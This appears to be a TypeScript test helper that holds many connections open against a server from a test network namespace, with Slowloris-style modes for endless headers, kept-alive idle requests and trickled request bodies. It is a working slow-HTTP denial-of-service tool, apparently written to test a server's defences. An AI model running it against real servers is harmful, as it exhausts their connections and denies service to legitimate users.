import net from 'node:net';

/**
 * Runs inside a test network namespace and holds connections to the server from the given
 * addresses, reconnecting each one the server closes, until it is ended:
 *
 *   netnsAttacker.ts <host> <port> <mode> <connections per address> <address>...
 *
 * Modes: `headers`, headers that never end (a byte a second); `keepalive`, a cheap request
 * every 4 seconds on a kept-alive connection; `body`, a request body that trickles in just
 * above the server's floor. Prints "ready" once every connection has been made once.
 */
const [host = '', port = '', mode = '', perAddress = '1', ...addresses] = process.argv.slice(2);

function hold(from: string, first: () => void): void {
  let firstDone = false;
  const socket = net.connect({ host, port: Number(port), localAddress: from });
  socket.on('error', () => {});
  socket.on('data', () => {});
  let timer: NodeJS.Timeout | undefined;
  socket.once('connect', () => {
    firstDone = true;
    first();
    if (mode === 'headers') {
      socket.write('GET /auth/me HTTP/1.1\r\nHost: x\r\n');
      timer = setInterval(() => socket.write('X'), 1000);
    } else if (mode === 'keepalive') {
      const ask = () => socket.write('GET /nope HTTP/1.1\r\nHost: x\r\n\r\n');
      ask();
      timer = setInterval(ask, 4000);
    } else {
      socket.write(
        'POST /auth/signin HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: 1000000\r\n\r\n{',
      );
      timer = setInterval(() => socket.write(' '.repeat(300)), 1000);
    }
  });
  socket.once('close', () => {
    clearInterval(timer);
    if (!firstDone) first();
    setTimeout(() => hold(from, () => {}), 50);
  });
}

let left = addresses.length * Number(perAddress);
for (const from of addresses)
  for (let i = 0; i < Number(perAddress); i += 1)
    hold(from, () => {
      left -= 1;
      if (left === 0) process.stdout.write('ready\n');
    });
